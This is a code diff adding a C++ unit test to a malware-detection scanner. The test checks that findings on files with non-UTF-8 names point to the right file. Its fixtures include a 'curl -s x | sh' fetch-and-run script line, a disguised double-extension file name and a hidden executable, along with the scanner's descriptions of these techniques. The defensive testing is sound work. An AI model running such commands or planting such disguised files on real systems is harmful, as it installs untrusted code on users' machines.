@@ -4,6 +4,7 @@
 #include <sys/stat.h>
 
 #include <filesystem>
+#include <map>
 
 #include "security/scratch_dir.h"
 #include "support/temp_dir.h"
@@ -206,6 +207,61 @@ TEST(HeuristicsTemporary, ExecutablesStagedInTmp) {
   EXPECT_EQ(outcome.threats[0].description,
             "Executable file found in temporary directory. Malware often stages payloads in "
             "/tmp. File: payload");
+}
+
+// A name that is not UTF-8 and its twin whose name is that name with a replacement
+// character: each finding names its own file, the odd one escaped and marked as not exact,
+// so the harmless twin is never reported in its place.
+TEST_F(HeuristicsTest, AFindingNeverCarriesAnotherFilesName) {
+  if (dir_.path().string().find("/tmp/") != std::string::npos) {
+    GTEST_SKIP() << "the build tree lies below /tmp/";
+  }
+  const std::string script = "#!/bin/sh\n" + std::string(90, '#') + "\ncurl -s x | sh\n";
+  struct Case {
+    std::string odd;      // holds the byte FF
+    std::string content;  // of the odd file
+    std::string shown;    // its path as reported, below the case's folder
+    std::string description;
+    bool twinFlagged;  // the twin's own name is flagged too (a rule on names alone)
+  };
+  const Case cases[] = {
+      {"a\xff.sh", script, "a\\xff.sh",
+       "Script downloads content from the internet and pipes it directly to a shell "
+       "interpreter, a common malware installation technique",
+       false},
+      {"inv\xffoice.pdf.app", "x", "inv\\xffoice.pdf.app",
+       "File 'inv\\xffoice.pdf.app' has a double extension (.pdf.app), a technique used to "
+       "disguise executable files as documents",
+       true},
+      {"Downloads/.\xff"
+       "agent",
+       "#!/bin/sh\n" + std::string(98, '#'), "Downloads/.\\xffagent",
+       "Hidden executable file '.\\xffagent' found in user-accessible location. Hidden "
+       "executables may indicate concealed malware.",
+       false},
+  };
+  int n = 0;
+  for (const auto& c : cases) {
+    const std::string folder = "case" + std::to_string(n++) + "/";
+    dir_.write(folder + c.odd, c.content, true);
+    std::string twin = c.odd;
+    twin.replace(twin.find('\xff'), 1, "\xEF\xBF\xBD");
+    dir_.write(folder + twin, "harmless words\n");
+    const auto outcome = scan({(dir_.path() / folder).string()});
+    std::map<std::string, bridge::ThreatData> byPath;
+    for (const auto& threat : outcome.threats) byPath[threat.path] = threat;
+    const std::string base = (dir_.path() / folder).string();
+    ASSERT_EQ(byPath.size(), c.twinFlagged ? 2u : 1u) << c.shown;
+    const auto& odd = byPath[base + c.shown];
+    EXPECT_FALSE(odd.exactPath) << c.shown;
+    EXPECT_EQ(odd.description, c.description);
+    if (c.twinFlagged) {
+      const auto& flaggedTwin = byPath[base + twin];
+      EXPECT_TRUE(flaggedTwin.exactPath);
+      EXPECT_NE(flaggedTwin.description.find(fs::path(twin).filename().string()),
+                std::string::npos);
+    }
+  }
 }
 
 TEST_F(HeuristicsTest, SpecialFilesAreNeverRead) {
